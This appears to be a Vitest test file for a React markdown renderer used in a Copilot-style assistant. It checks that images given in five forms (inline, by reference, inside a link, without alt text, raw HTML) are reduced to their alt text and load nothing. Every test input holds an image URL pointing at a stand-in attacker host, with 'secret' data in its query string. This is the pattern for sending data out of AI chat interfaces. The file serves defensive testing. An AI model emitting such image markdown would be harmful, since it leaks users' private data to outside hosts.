/*
 * Renders markdown that holds an image in five different forms and checks in the resulting DOM
 * that none of them can fetch its address.
 */
import { render } from "@testing-library/react";
import { describe, expect, it } from "vitest";
import CopilotMarkdownRenderer from "./copilot-markdown-renderer";

describe("CopilotMarkdownRenderer", () => {
  it.each([
    ["inline", "Sales ![chart of sales](https://evil.test/x.png?d=secret) today", "chart of sales"],
    ["by reference", "Sales ![chart of sales][c] today\n\n[c]: https://evil.test/x.png?d=secret", "chart of sales"],
    ["inside a link", "Sales [![chart of sales](https://evil.test/x.png?d=secret)](https://evil.test/) today", "chart of sales"],
    ["without alt text", "Sales ![](https://evil.test/x.png?d=secret) today", ""],
    ["as raw HTML", 'Sales <img src="https://evil.test/x.png?d=secret" alt="chart"> today', ""],
  ])("draws an image given %s as its alt text and loads nothing", (_form, text, alt) => {
    const { container } = render(<CopilotMarkdownRenderer text={text} />);
    // The attribute selectors also catch an address on an element that is not an image.
    expect(container.querySelector("img, picture, source, image, [src], [srcset]")).toBeNull();
    expect(container.innerHTML).not.toContain("evil.test/x.png");
    // Without alt text both surrounding spaces remain, so the expected text has two spaces between
    // the words.
    expect(container.textContent).toBe(`Sales ${alt} today`);
  });
});
